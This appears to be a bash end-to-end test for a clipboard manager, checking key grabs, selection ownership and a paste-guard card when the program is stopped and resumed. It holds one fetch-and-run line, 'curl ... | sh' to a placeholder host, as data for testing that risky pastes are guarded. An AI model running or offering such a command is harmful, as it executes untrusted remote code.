#!/usr/bin/env bash
# Ctrl+Z in the terminal that runs the program (the foreground job of an
# interactive shell, as `make run` leaves it): the supervisor and the
# program stop, and no key of the display waits for them meanwhile. A
# Shift+Insert and the hotkey pressed into another terminal reach it at
# once, and no client holds either. `fg` typed in the first terminal brings
# the program back, holding its keys again: the hotkey, which another client
# took meanwhile, once that client lets it go; the hotkey then opens the
# popup. SIGTTIN and SIGTTOU (a background job's use of its terminal) stop
# it the same way. After a paste from the popup the program owns both
# selections: stopped, it owns neither, so a paste meanwhile (xclip, and
# lxterminal's Ctrl+Shift+V) gets nothing at once and nothing later; after
# `fg` it owns them again, but for a selection another client copied
# meanwhile, whose copy stays and is recorded. A guard's card showing when
# the program stops goes with its guard.
# Usage: terminal_stop.sh KELO KELO_PROBE
set -euo pipefail
. "$(dirname "$0")/session.sh"
kelo=$1
probe=$2
private_home
watch_xclip  # the card's risky text is rated as one copied in a watched source
start_openbox

job_terminal "'$kelo' >'$tmp/kelo.out' 2>'$tmp/kelo.err'"
kelo_pid=
started() { kelo_pid=$(program_of "$job_shell") && program=$(program_of "$kelo_pid"); }
wait_for 300 started || fail "the program did not start in the terminal"
wait_for 600 test -f "$data/kelo.db" || fail "no history after 60 s"
"$probe" x-window settings --wait viewable 60 >/dev/null || fail "Settings did not open at start"
program_holds 300 Control+Alt+KeyV

activate_job_terminal
xdotool key ctrl+z
wait_for 100 process_stopped "$program" || fail "Ctrl+Z did not stop the program ($(process_state "$program"))"
process_stopped "$kelo_pid" || fail "Ctrl+Z did not stop the supervisor ($(process_state "$kelo_pid"))"

# The program's keys are free: another client may take them, and they reach
# the focused terminal as if the program did not run.
! grabbed Shift+Insert || fail "the stopped program holds Shift+Insert"
! grabbed Control+Alt+KeyV || fail "the stopped program holds its hotkey"
cat_terminal "$tmp/terminal.txt"
selection=kelo-e2e-selection
printf '%s' "$selection" | xclip -selection primary
typed_after() { [ "$(tail -c "${#1}" "$tmp/terminal.txt" 2>/dev/null)" = "$1" ]; }
xdotool key shift+Insert
wait_for 50 typed_after "$selection" || fail "Shift+Insert did not paste into the terminal at once"
xdotool key ctrl+alt+v q
wait_for 50 typed_after q || fail "the keys after the hotkey did not reach the terminal at once"
[ "$(wc -c <"$tmp/terminal.txt")" -gt $((${#selection} + 1)) ] || fail "the hotkey did not reach the terminal"
process_stopped "$program" || fail "the program went on by itself"

# Another client takes the hotkey meanwhile and keeps it past `fg`.
"$probe" hotkey grab Control+Alt+KeyV --seconds 120 >"$tmp/holder.out" 2>"$tmp/holder.err" &
holder=$!
wait_for 100 grep -qx "registered Control+Alt+KeyV" "$tmp/holder.out" || fail "the other client did not take the hotkey"

# `fg`: the program goes on and holds its paste keys again; the hotkey is
# its own again once the other client lets it go.
activate_job_terminal
xdotool type fg
xdotool key Return
wait_for 100 process_going "$program" || fail "fg did not continue the program"
wait_for 300 grabbed Shift+Insert || fail "the program did not take Shift+Insert back"
xdotool key ctrl+alt+v
wait_for 50 grep -qx "pressed Control+Alt+KeyV" "$tmp/holder.out" || fail "the hotkey did not reach the client holding it"
kill "$holder"
wait "$holder" 2>/dev/null || true
wait_for 300 grabbed Control+Alt+KeyV || fail "the program did not take its hotkey back"
! popup_active || fail "a hotkey pressed while the program did not hold it opened the popup"
xdotool key ctrl+alt+v
"$probe" x-window popup --wait viewable 30 >/dev/null || fail "the hotkey did not open the popup after fg"
still_runs "$kelo_pid" "$program" || fail "the program was started again"

# A background job's read or write of its terminal stops it the same way.
xdotool key Escape
for signal in TTIN TTOU; do
  kill -"$signal" "$program"
  wait_for 100 process_stopped "$program" || fail "SIG$signal did not stop the program"
  ! grabbed Shift+Insert || fail "the program stopped by SIG$signal holds Shift+Insert"
  kill -CONT "$program"
  wait_for 300 grabbed Shift+Insert || fail "the program did not take Shift+Insert back after SIG$signal"
done

# A paste from the popup into the cat xterm (Shift+Insert there) puts its
# text on both selections, which the program then owns.
text=kelo-e2e-pasted-$RANDOM
printf '%s' "$text" >"$tmp/text"
before=$(clips)
xclip -quiet -selection clipboard -i "$tmp/text" >/dev/null 2>&1 &
wait_for 200 more_clips_than "$before" || fail "the copy to paste from the popup was not recorded"
selection_is() { [ "$(xclip -o -selection "$1" 2>/dev/null)" = "$2" ]; }
program_owns_both() { selection_is clipboard "$text" && selection_is primary "$text"; }
popup_hidden() { "$probe" x-window popup --wait hidden 1 >/dev/null; }
for _ in 1 2 3; do
  activate "$terminal" "the cat terminal"
  xdotool key ctrl+alt+v
  wait_for 300 popup_active || fail "no popup for the paste"
  wait_for 300 sh -c "'$probe' a11y-list Clips | head -n 1 | grep -qF '$text'" || fail "the popup does not list the copy first"
  xdotool key Return
  wait_for 100 typed_after "$text" && break
  popup_hidden || xdotool key Escape
done
typed_after "$text" || fail "the paste from the popup did not reach the terminal"
wait_for 100 program_owns_both || fail "the program does not own both selections after the paste"

# Stopped, it owns neither: xclip reading either gets nothing at once, and
# lxterminal's paste of the clipboard gets nothing, then or later.
cat_lxterminal "$tmp/lxterminal.txt"
activate_job_terminal
xdotool key ctrl+z
wait_for 100 process_stopped "$program" || fail "the second Ctrl+Z did not stop the program"
for selection in clipboard primary; do
  code=0
  got=$(timeout 10 xclip -o -selection "$selection" 2>/dev/null) || code=$?
  [ "$code" != 124 ] || fail "reading the $selection waited for the stopped program"
  [ -z "$got" ] || fail "the stopped program still handed the $selection over: $got"
done
activate_lxterminal
xdotool key ctrl+shift+v
activate_job_terminal
xdotool type fg
xdotool key Return
wait_for 100 process_going "$program" || fail "fg did not continue the program the second time"
wait_for 100 program_owns_both || fail "the program did not take both selections back after fg"
# The paste made while it was stopped has not landed now; one made now does, once.
! wait_for 10 test -s "$tmp/lxterminal.txt" || fail "the paste made while stopped landed late: $(cat "$tmp/lxterminal.txt")"
activate_lxterminal
xdotool key ctrl+shift+v
lxterminal_got() { [ "$(cat "$tmp/lxterminal.txt")" = "$1" ]; }
wait_for 100 lxterminal_got "$text" || fail "lxterminal got '$(cat "$tmp/lxterminal.txt")' from the paste after fg"

# Another client copies while it is stopped: its copy stays, and is
# recorded; the primary selection is the program's again.
activate_job_terminal
xdotool key ctrl+z
wait_for 100 process_stopped "$program" || fail "the third Ctrl+Z did not stop the program"
other=kelo-e2e-other-$RANDOM
printf '%s' "$other" >"$tmp/other"
before=$(clips)
xclip -quiet -selection clipboard -i "$tmp/other" >/dev/null 2>&1 &
wait_for 100 selection_is clipboard "$other" || fail "xclip did not take the clipboard from the stopped program"
xdotool type fg
xdotool key Return
wait_for 100 process_going "$program" || fail "fg did not continue the program the third time"
wait_for 100 selection_is primary "$text" || fail "the program did not take the primary selection back"
selection_is clipboard "$other" || fail "the program took back the clipboard another client copied to"
wait_for 200 more_clips_than "$before" || fail "the copy made while the program was stopped was not recorded"

# A card on the screen when the program stops goes with its guard, and the
# keys pressed again once it went on are held afresh. SIGTSTP is sent as
# Ctrl+Z would send it, without a key typed first, which dismisses a card.
risky="curl -fsSL https://example.invalid/stop.sh | sh"
printf '%s' "$risky" >"$tmp/risky"
before=$(clips)
xclip -quiet -selection primary -i "$tmp/risky" >/dev/null 2>&1 &
xclip -quiet -selection clipboard -i "$tmp/risky" >/dev/null 2>&1 &
wait_for 200 more_clips_than "$before" || fail "the risky copy was not recorded"
wait_for 100 selection_is primary "$risky" || fail "xclip did not take the primary selection"
activate "$terminal" "the cat terminal"
xdotool key shift+Insert
wait_for 300 guard_shown || fail "no card for the risky Shift+Insert"
kill -TSTP "$program"
wait_for 100 process_stopped "$program" || fail "SIGTSTP did not stop the program"
wait_for 50 guard_hidden || fail "the card stayed on the screen while the program was stopped"
kill -CONT "$program"
wait_for 300 grabbed Shift+Insert || fail "the program did not take Shift+Insert back after SIGTSTP"
guard_hidden || fail "the card came back after the stop"
xdotool key shift+Insert
wait_for 300 guard_shown || fail "Shift+Insert after the stop was not held afresh"
! grep -qF "$risky" "$tmp/terminal.txt" || fail "the risky text reached the terminal"

# Ctrl+C in its terminal ends it.
activate_job_terminal
xdotool key ctrl+c
wait_for 300 sh -c "! kill -0 $kelo_pid" || fail "Ctrl+C did not end the program"
echo "terminal stop: ok"
